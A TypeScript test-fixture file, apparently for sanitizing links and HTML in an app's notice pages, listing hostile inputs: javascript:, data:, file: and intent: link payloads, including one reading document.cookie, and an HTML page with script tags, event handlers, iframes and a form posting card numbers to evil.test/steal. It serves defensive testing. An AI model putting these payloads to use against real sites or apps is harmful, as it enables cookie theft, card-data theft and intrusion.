/* Content a hostile or careless editor on the platform could send. */

export const WEB_LINK = 'https://help.test/rules?a=1';

/** Bracketed texts a notice may carry that are not plain web addresses. */
export const NEVER_OPENED: [what: string, link: string][] = [
  ['javascript:', 'javascript:alert(document.cookie)'],
  ['JavaScript: in mixed case', 'JavaScript:alert(1)'],
  ['javascript: with a tab inside', 'java\tscript:alert(1)'],
  ['data:', 'data:text/html,<script>alert(1)</script>'],
  ['file:', 'file:///data/data/com.kivuno.app/shared_prefs'],
  ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end'],
  ['a custom scheme', 'kivunoapp://pay?amount=500'],
  ['a host without a scheme', '//evil.test/login'],
  ['leading spaces', '   https://evil.test/'],
  ['a missing host', 'https://'],
  ['a scheme without slashes', 'https:evil.test'],
  ['a space in the host', 'https://evil .test/'],
  ['a line break inside', 'https://help.test/\njavascript:alert(1)'],
];

/** A guarantee page as a hostile editor might write it, around the text it is meant to show. */
export const HOSTILE_PAGE = [
  '<p>会员保障服务说明</p>',
  '<script>globalThis.pwned = "script"</script>',
  '<img src="https://img.test/wide.png" onerror="globalThis.pwned = \'onerror\'" width="2000">',
  '<img src="javascript:alert(1)">',
  '<div onclick="globalThis.pwned = \'onclick\'">点此领取</div>',
  '<iframe src="https://evil.test/"><p>框中页面</p></iframe>',
  '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">',
  '<form action="https://evil.test/steal" method="post">',
  '<input name="card" value="6222"><button type="submit">提交领取</button></form>',
  '<p><a href="javascript:globalThis.pwned=\'href\'">细则一</a></p>',
  '<p><a href=" JaVaScRiPt:alert(1)">细则二</a></p>',
  '<p><a href="data:text/html,<script>alert(1)</script>">细则三</a></p>',
  '<p><a href="intent://pay#Intent;end">细则四</a></p>',
  `<p><a href="${WEB_LINK}">保障细则</a></p>`,
].join('');

export const LINKS = ['细则一', '细则二', '细则三', '细则四'];
